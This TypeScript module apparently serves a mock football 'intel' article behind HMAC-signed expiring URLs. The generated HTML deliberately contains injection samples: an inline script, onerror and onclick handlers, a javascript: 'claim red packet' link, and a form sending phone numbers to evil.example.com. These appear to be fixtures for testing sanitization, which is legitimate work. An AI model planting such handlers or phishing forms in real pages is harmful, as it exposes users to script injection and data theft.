/**
 * The match intel: an article per match with intel, written the way a news desk's editor writes
 * it (headings, paragraphs, a picture, a table of form, links, and the odd leftovers of the
 * editor: inline styles, a tracking script, an embedded player frame, a javascript: link).
 *
 * The paywall is the server's: the intel endpoint names the article's address only to a member
 * or once the match is over, and the address is a capability: it carries an expiry and an HMAC
 * over the match id and that expiry with a secret of this process, so it cannot be guessed,
 * forged for another match, or used after it runs out. The article host serves nothing else.
 */
import { createHmac, randomBytes, timingSafeEqual } from 'node:crypto';
import type { FastifyInstance } from 'fastify';
import { sendArticlePage } from '../base/articlePage';
import { isFinishedLike, type Match, type MatchDay } from '../matchday/MatchDay';
import { crestPath, randomFor, teamName } from '../matchday/seeded';

const SECRET = randomBytes(32);
/** How long an issued address stays good, ms. */
export const INTEL_ADDRESS_MS = 30 * 60_000;
export const INTEL_PATH = '/intel/';

function sign(matchId: number, expires: number): string {
  return createHmac('sha256', SECRET).update(`${matchId}.${expires}`).digest('hex');
}

/** The article's address on the host that serves the app (`origin`, "http://host:port"). */
export function intelAddress(origin: string, matchId: number, now: number): string {
  const expires = now + INTEL_ADDRESS_MS;
  return `${origin}${INTEL_PATH}${matchId}.html?e=${expires}&t=${sign(matchId, expires)}`;
}

/** True when the token was issued by this process for this match and has not run out. */
export function checkIntelToken(matchId: number, expires: string, token: string, now: number): boolean {
  const e = Number(expires);
  if (!/^\d{1,16}$/.test(expires) || e < now || !/^[0-9a-f]{64}$/.test(token)) return false;
  return timingSafeEqual(Buffer.from(sign(matchId, e), 'hex'), Buffer.from(token, 'hex'));
}

export const hasIntel = (m: Match) => m.information === 1;

/** Whether the intel endpoint names the article: to members, and to everybody after full time. */
export const intelOpenTo = (m: Match, vipLevel: number) => vipLevel > 0 || isFinishedLike(m.state);

/** The article's HTML. */
export function intelArticle(m: Match): string {
  const rng = randomFor(m.id, 'intel');
  const home = teamName(m.home);
  const away = teamName(m.away);
  const injured = rng.int(1, 3);
  const form = (name: string) =>
    `<tr><td>${name}</td>${Array.from({ length: 5 }, () => `<td>${rng.pick(['胜', '平', '负'])}</td>`).join('')}</tr>`;
  return `<!doctype html>
<html lang="zh"><head><meta charset="utf-8"><title>${home} vs ${away} 赛前爆料</title>
<style>body{font-family:serif}.ad{display:block}</style>
<script>window.__intelScriptRan = true;</script></head>
<body>
<h2 style="color:#c00;font-size:30px">${m.league.shortName[0]}：${home} vs ${away} 赛前情报</h2>
<p class="lead" style="position:relative">一手情报：${home}主帅在赛前发布会上表示，全队已经做好准备，<strong>主力阵容基本齐整</strong>，将以四后卫体系迎战。</p>
<p>火线伤停：${away}有 ${injured} 名球员因伤缺阵，其中包括一名主力中卫，防线轮换将面临考验。</p>
<figure><img src="/media/scene/${m.home.id}.svg" alt="${home}训练现场" onerror="window.__intelScriptRan = true"><figcaption>${home}赛前训练</figcaption></figure>
<h3>近五场状态</h3>
<table border="1" cellpadding="4"><thead><tr><th>球队</th><th colspan="5">最近五场</th></tr></thead>
<tbody>${form(home)}${form(away)}</tbody></table>
<p>内幕消息：据接近球队的人士透露，${away}本场可能会轮换部分主力，为接下来的杯赛养精蓄锐。<img src="${crestPath(m.away.id)}" width="24" height="24" alt=""></p>
<blockquote>数据显示，两队最近交手中，${home}占据上风。</blockquote>
<p>延伸阅读：<a href="https://news.example.com/football/${m.id}">赛事深度前瞻</a>，<a href="javascript:alert('intel')">点击领取红包</a>，<a href="related.html" onclick="window.__intelScriptRan = true">相关报道</a>。</p>
<iframe src="https://video.example.com/embed/${m.id}" width="320" height="180"></iframe>
<form action="https://evil.example.com/collect"><input name="phone" placeholder="输入手机号领奖"><button>提交</button></form>
<p style="font-size:12px;color:#999">本文仅供参考，请理性看球。</p>
</body></html>`;
}

/** Serves the articles: a good address gets the article, anything else 403 or 404. */
export function registerIntelArticles(
  http: FastifyInstance,
  day: MatchDay,
  now: () => number = Date.now,
): void {
  http.get<{ Params: { file: string }; Querystring: { e?: string; t?: string } }>(
    `${INTEL_PATH}:file`,
    (req, reply) => {
      const m = /^(\d{1,12})\.html$/.exec(req.params.file);
      const match = m ? day.byId.get(Number(m[1])) : undefined;
      if (!match || !hasIntel(match)) return reply.code(404).type('text/plain').send('Not Found');
      if (!checkIntelToken(match.id, req.query.e ?? '', req.query.t ?? '', now()))
        return reply.code(403).type('text/plain').send('Forbidden');
      return sendArticlePage(reply, intelArticle(match), 'private, no-store');
    },
  );
}
